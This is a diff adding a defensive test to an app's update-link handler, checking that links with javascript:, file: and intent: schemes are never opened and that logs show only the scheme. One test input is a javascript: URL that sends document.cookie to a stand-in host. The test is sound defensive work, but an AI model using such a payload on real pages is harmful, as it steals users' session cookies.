@@ -238,6 +238,23 @@ describe('VersionUpdateWrapper update run', () => {
     expect(d.port.downloads).toEqual([]);
     expect(screen.getByText('New version available')).toBeInTheDocument();
   });
+
+  it.each([
+    ['javascript:fetch("https://x.test/?c="+document.cookie)//secret-2', 'javascript:'],
+    ['file:///data/user/0/com.example.yarv/secret-2', 'file:'],
+    ['intent://secret-2#Intent;scheme=market;end', 'intent:'],
+  ])('never opens the update link %j, and logs only its scheme', async (link, scheme) => {
+    const d = device({ latest_version: '1.3.0', update_url: link }, '1.2.0');
+    await d.start();
+    const open = vi.spyOn(window, 'open');
+    fireEvent.click(screen.getByRole('button', { name: 'Update Now' }));
+    const warn = vi.mocked(console.warn);
+    await waitFor(() => expect(warn.mock.calls.join('\n')).toContain(`"${scheme}"`));
+    expect(d.launcher.launched).toEqual([]);
+    expect(open).not.toHaveBeenCalled();
+    expect(warn.mock.calls.join('\n')).not.toContain('secret-2');
+    expect(screen.getByText('New version available')).toBeInTheDocument();
+  });
 });
 
 describe("VersionUpdateWrapper what's new", () => {
